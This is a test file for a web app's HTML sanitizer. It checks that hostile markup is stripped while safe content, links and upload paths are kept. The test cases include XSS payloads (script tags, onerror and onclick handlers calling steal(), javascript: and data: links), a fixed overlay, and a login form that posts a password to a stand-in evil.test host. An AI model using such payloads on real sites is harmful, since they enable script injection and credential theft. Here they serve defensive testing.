// @vitest-environment jsdom
// The sanitizer needs a faithful DOM: jsdom here, not happy-dom.
import { describe, expect, it, vi } from 'vitest'

// Vitest lifts this mock above the imports. The host ends in a slash and the sources begin with
// one, yet the expected addresses hold a single slash between them.
vi.mock('@/settings', () => ({ IMG_URL: 'https://img.test/' }))

const { richText, sanitizeHtml } = await import('@/common/rich-text')

/**
 * The attributes expected on a kept web link. The ampersand appears as &amp; because the result is
 * serialised HTML.
 */
const WEB_LINK = 'data-href="https://help.test/a?b=1&amp;c=2" role="link" tabindex="0"'

describe('service HTML', () => {
  // A web link loses href, target and rel and carries its address in data-href instead, while
  // other schemes, app routes and a ready-made data-href leave a bare anchor. Form controls vanish
  // but the text around them stays. Fixed and absolute positions are removed however they are
  // written; a relative one is kept.
  it.each([
    ['a handler', '<p onclick="steal()">条款</p>', '<p>条款</p>'],
    ['a script', '<p>a</p><script>steal()</script>', '<p>a</p>'],
    ['an iframe', '<iframe src="https://evil.test"></iframe><b>ok</b>', '<b>ok</b>'],
    ['an https link', '<a href="https://help.test/a?b=1&c=2">帮助</a>', `<a ${WEB_LINK}>帮助</a>`],
    ['an http link', '<a href="http://help.test/">帮助</a>', '<a data-href="http://help.test/" role="link" tabindex="0">帮助</a>'],
    ['a link with a target', '<a href="https://help.test/a?b=1&c=2" target="_blank" rel="opener">帮助</a>', `<a ${WEB_LINK}>帮助</a>`],
    [
      'a form with a password input',
      '<form action="https://evil.test/steal" method="post"><p>请登录</p><input name="u"><input type="password" name="p"><button>提交</button></form>',
      '<p>请登录</p>',
    ],
    ['a password input alone', '<p>密码<input type="password"></p>', '<p>密码</p>'],
    ['a style element', '<style>.title-bar{display:none}</style><p>条款</p>', '<p>条款</p>'],
    [
      'a full-screen fixed overlay',
      '<a href="https://evil.test/" style="position:fixed;inset:0;z-index:9999;color:red">全屏</a>',
      '<a style="inset: 0px; z-index: 9999; color: red;" data-href="https://evil.test/" role="link" tabindex="0">全屏</a>',
    ],
    ['an absolute box written in capitals', '<div style="POSITION: Absolute; top: 0">盖住</div>', '<div>盖住</div>'],
    ['a position hidden by a comment', '<div style="position:/**/fixed">盖住</div>', '<div>盖住</div>'],
    ['a relative box', '<div style="position: relative; color: red">留下</div>', '<div style="position: relative; color: red">留下</div>'],
    ['a javascript: link', '<a href="javascript:steal()">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>steal()</script>">x</a>', '<a>x</a>'],
    ['a route link', '<a href="/pages/index/index">x</a>', '<a>x</a>'],
    ['a forged link address', '<a data-href="javascript:steal()">x</a>', '<a>x</a>'],
    ['an onerror picture', '<img src="x" onerror="steal()">', '<img src="x">'],
  ])('keeps what is safe of %s', (_case, html, safe) => {
    // The comparison is exact, so attribute order and spacing matter. A style that lost a property
    // is written anew by the DOM (inset:0 becomes "inset: 0px;"), while an untouched one keeps its
    // original text.
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // Only sources that begin with /uploads move. The cdn.test picture has /uploads inside a full
  // address and keeps it, and the single-quoted source comes out in double quotes through
  // serialisation.
  it('moves every /uploads source to the image host, either quote style, and keeps other addresses', () => {
    expect(
      richText(
        `<img src="/uploads/a.png"><img class="x" src='/uploads/b.png'><video src="/uploads/c.mp4"></video><img src="https://cdn.test/uploads/d.png">`,
      ),
    ).toBe(
      '<img src="https://img.test/uploads/a.png"><img class="x" src="https://img.test/uploads/b.png"><video src="https://img.test/uploads/c.mp4"></video><img src="https://cdn.test/uploads/d.png">',
    )
  })

  // richText both moves and sanitizes; sanitizeHtml alone never changes the address.
  it('sanitizes what it moves, and leaves /uploads alone without the move', () => {
    expect(richText('<img src="/uploads/a.png" onerror="steal()">')).toBe('<img src="https://img.test/uploads/a.png">')
    expect(sanitizeHtml('<img src="/uploads/a.png">')).toBe('<img src="/uploads/a.png">')
  })
})
